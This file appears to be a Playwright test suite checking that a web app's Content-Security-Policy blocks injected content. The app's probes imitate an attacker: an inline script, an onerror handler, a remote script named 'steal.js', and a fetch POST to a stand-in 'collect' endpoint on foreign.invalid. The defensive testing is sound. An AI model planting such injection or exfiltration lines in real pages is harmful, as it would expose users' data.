import { expect, test, type Page } from "./test";

// The served app carries its Content-Security-Policy twice: in the built page's meta tag and in
// the server's header, which alone can forbid framing. The probes below try what an injected
// script would, and each must be refused with a violation event.

/** The policy's directives by name, each with its sources. */
function directives(policy: string): Map<string, string[]> {
  return new Map(
    policy
      .split(";")
      .map((d) => d.trim().split(/\s+/))
      .filter((words) => words[0] !== "")
      .map(([name, ...sources]) => [name, sources]),
  );
}

async function metaPolicy(page: Page): Promise<string | null> {
  return page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute("content");
}

for (const path of ["/", "/orders/any/deep/route"]) {
  test(`${path} is served with the policy in its header and its meta tag`, async ({ page }) => {
    const answer = await page.goto(path);
    expect(answer).not.toBeNull();
    const headers = answer!.headers();
    expect(headers["x-content-type-options"]).toBe("nosniff");
    const header = directives(headers["content-security-policy"] ?? "");
    const meta = directives((await metaPolicy(page)) ?? "");

    expect(header.get("frame-ancestors")).toEqual(["'none'"]);
    // The meta tag cannot forbid framing; apart from that the two say the same.
    expect(meta.has("frame-ancestors")).toBe(false);
    header.delete("frame-ancestors");
    expect(meta).toEqual(header);

    expect(meta.get("script-src")).toContain("'wasm-unsafe-eval'");
    for (const loose of ["'unsafe-inline'", "'unsafe-eval'", "*", "data:", "blob:", "http:", "https:"]) {
      expect(meta.get("script-src"), `script-src allows ${loose}`).not.toContain(loose);
    }
    expect(meta.get("object-src")).toEqual(["'none'"]);
    expect(meta.get("base-uri")).toEqual(["'self'"]);
    expect(meta.get("default-src")).toEqual(["'self'"]);
    // Every script of the page is a file of the app's own.
    await expect(page.locator("script:not([src])")).toHaveCount(0);
  });
}

test("the marketplace's site pages, framed by the app, are not given the app's policy", async ({ page }) => {
  const answer = await page.request.get("/webview/pages/help");
  expect(answer.ok()).toBe(true);
  expect(answer.headers()["content-security-policy"]).toBeUndefined();
  expect(answer.headers()["x-content-type-options"]).toBe("nosniff");
});

interface Probe {
  what: string;
  directive: string;
  /** Runs in the page; what it returns afterwards tells whether the attempt took effect. */
  attempt: () => unknown;
}

const probes: Probe[] = [
  {
    what: "an inline script element",
    directive: "script-src-elem",
    attempt: () => {
      const s = document.createElement("script");
      s.textContent = "window.__probeRan = true;";
      document.head.append(s);
    },
  },
  {
    what: "an inline event handler",
    directive: "script-src-attr",
    attempt: () => {
      const img = document.createElement("img");
      img.setAttribute("onerror", "window.__probeRan = true");
      img.src = "data:,";
      document.body.append(img);
    },
  },
  {
    what: "a script of another origin",
    directive: "script-src-elem",
    attempt: () => {
      const s = document.createElement("script");
      s.src = "https://foreign.invalid/steal.js";
      document.head.append(s);
    },
  },
  {
    what: "an object element",
    directive: "object-src",
    attempt: () => {
      const o = document.createElement("object");
      o.data = "https://foreign.invalid/plugin.swf";
      document.body.append(o);
    },
  },
  {
    what: "a picture of another origin",
    directive: "img-src",
    attempt: () => {
      const img = document.createElement("img");
      img.src = "https://foreign.invalid/pixel.png";
      document.body.append(img);
    },
  },
  {
    what: "a request to another origin",
    directive: "connect-src",
    attempt: () => {
      void fetch("https://foreign.invalid/collect", { method: "POST", body: "x" }).catch(() => undefined);
    },
  },
  {
    what: "a base address",
    directive: "base-uri",
    attempt: () => {
      const base = document.createElement("base");
      base.href = "https://foreign.invalid/";
      document.head.append(base);
    },
  },
  {
    what: "a frame of another origin",
    directive: "frame-src",
    attempt: () => {
      const frame = document.createElement("iframe");
      frame.src = "https://foreign.invalid/";
      document.body.append(frame);
    },
  },
];

test.describe("what an injected script would try is refused", () => {
  test.use({ watchOpenedContexts: false });
  for (const probe of probes) {
    // A context of its own: the probe's violation is the point here, not a fault of the app.
    test(probe.what, async ({ browser, baseURL }) => {
      const context = await browser.newContext({ baseURL });
      try {
        const page = await context.newPage();
        await context.addInitScript(() => {
          const seen: Array<{ directive: string; blocked: string }> = [];
          (window as unknown as { __violations: typeof seen }).__violations = seen;
          document.addEventListener("securitypolicyviolation", (e) => seen.push({ directive: e.effectiveDirective, blocked: e.blockedURI }));
        });
        await page.goto("/");
        await page.locator("#root").waitFor();
        await page.evaluate(probe.attempt);
        await expect
          .poll(() => page.evaluate(() => (window as unknown as { __violations: Array<{ directive: string }> }).__violations.map((v) => v.directive)))
          .toContain(probe.directive);
        const ran = await page.evaluate(() => (window as unknown as { __probeRan?: boolean }).__probeRan === true);
        expect(ran, `${probe.what} ran`).toBe(false);
      } finally {
        await context.close();
      }
    });
  }
});

// The shared fixture fails any test whose page breaks the policy, in its own context or in one
// it opened (a second phone); these tests are such pages.
for (const where of ["its own page", "a context it opened"] as const) {
  test(`a browser test whose page breaks the policy fails: ${where}`, async ({ page: ownPage, browser, baseURL }) => {
    test.fail(true, "the policy guard must fail a test that raised a violation");
    const opened = where === "its own page" ? null : await browser.newContext({ baseURL });
    const page = opened === null ? ownPage : await opened.newPage();
    await page.addInitScript(() => {
      const seen: string[] = [];
      (window as unknown as { __seen: string[] }).__seen = seen;
      document.addEventListener("securitypolicyviolation", (e) => seen.push(e.effectiveDirective));
    });
    await page.goto("/");
    await page.locator("#root").waitFor();
    await page.evaluate(() => {
      const s = document.createElement("script");
      s.textContent = "document.documentElement.dataset.injected = 'ran';";
      document.head.append(s);
    });
    // Once this page's own listener has the event, the guard's (added before it) has passed it on.
    await expect.poll(() => page.evaluate(() => (window as unknown as { __seen: string[] }).__seen)).toContain("script-src-elem");
    await expect(page.locator("html")).not.toHaveAttribute("data-injected", "ran");
    await opened?.close();
  });
}
